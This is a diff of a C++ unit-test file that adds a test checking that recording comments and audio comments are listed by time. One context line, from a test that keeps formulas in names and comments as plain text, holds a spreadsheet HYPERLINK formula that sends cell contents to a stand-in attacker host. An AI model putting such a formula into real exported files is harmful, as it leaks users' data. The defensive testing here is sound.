@@ -280,3 +280,46 @@ TEST(ValueTable, FormulasInNamesAndCommentsStayText) {
         << t.Lines[1].toStdString();
     EXPECT_EQ(t.Events[0].RowText, QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"));
 }
+
+// Comments written later about an earlier place (or moved there) are listed at their time; the
+// hand-over to the multi-point evaluation takes the same order.
+TEST(ValueTable, EventsInTimeOrderNotCreationOrder) {
+    TRecording rec;
+    Fill(rec, 1200, {"X"});
+    Comment(rec, "Cthird", 700);
+    Comment(rec, "Cfirst", 100);
+    Comment(rec, "Cfourth", 900);
+    Comment(rec, "Csecond", 400);
+    Comment(rec, "Csame place, later", 400);
+    EXPECT_EQ(CommentsByTime(rec), (std::vector<int>{2, 4, 5, 1, 3}));
+    const TValueTable t = BuildTable(rec, Plain(TValueKind::Current));
+    ASSERT_EQ(t.Events.size(), 5u);
+    const char* texts[] = {"Cfirst", "Csecond", "Csame place, later", "Cthird", "Cfourth"};
+    for (std::size_t j = 0; j < 5; ++j) EXPECT_EQ(t.Events[j].RowText, QLatin1String(texts[j])) << j;
+    EXPECT_TRUE(t.Lines[1].endsWith(QStringLiteral("Cfirst")));
+
+    rec.Comments.pop_back();  // four rows: offered to the multi-point evaluation, by time
+    const TValueTable four = BuildTable(rec, Plain(TValueKind::Current));
+    const std::vector<TTablePointSet> sets = TablePointSets(rec, four);
+    ASSERT_EQ(sets.size(), 1u);
+    EXPECT_EQ(sets[0].Values, (std::vector<double>{97, 97, 97, 97}));
+    // Values that tell the rows apart: sample % 100 three seconds before 100, 400, 700, 900.
+    rec.Channels[0]->Values[97] = 1, rec.Channels[0]->Values[397] = 2, rec.Channels[0]->Values[697] = 3, rec.Channels[0]->Values[897] = 4;
+    EXPECT_EQ(TablePointSets(rec, BuildTable(rec, Plain(TValueKind::Current)))[0].Values, (std::vector<double>{1, 2, 3, 4}));
+
+    // Audio comments likewise by their time.
+    TRecording audio;
+    Fill(audio, 600, {"X"});
+    for (int at : {400, 300}) {
+        auto w = std::make_unique<TWaveFile>(kavtest::DataPath(QStringLiteral("io/0003.WAV")), audio.TimeAxis[std::size_t(at)]);
+        w->EndTime = audio.TimeAxis[std::size_t(at + 10)];
+        audio.AudioComments.push_back(std::move(w));
+    }
+    TValueTableSettings s = Plain(TValueKind::Current);
+    s.Source = TEventSource::AudioBegin;
+    s.Delay = 0;
+    const TValueTable a = BuildTable(audio, s);
+    ASSERT_EQ(a.Events.size(), 2u);
+    EXPECT_EQ(a.Events[0].FirstSample, 300);
+    EXPECT_EQ(a.Events[1].FirstSample, 400);
+}
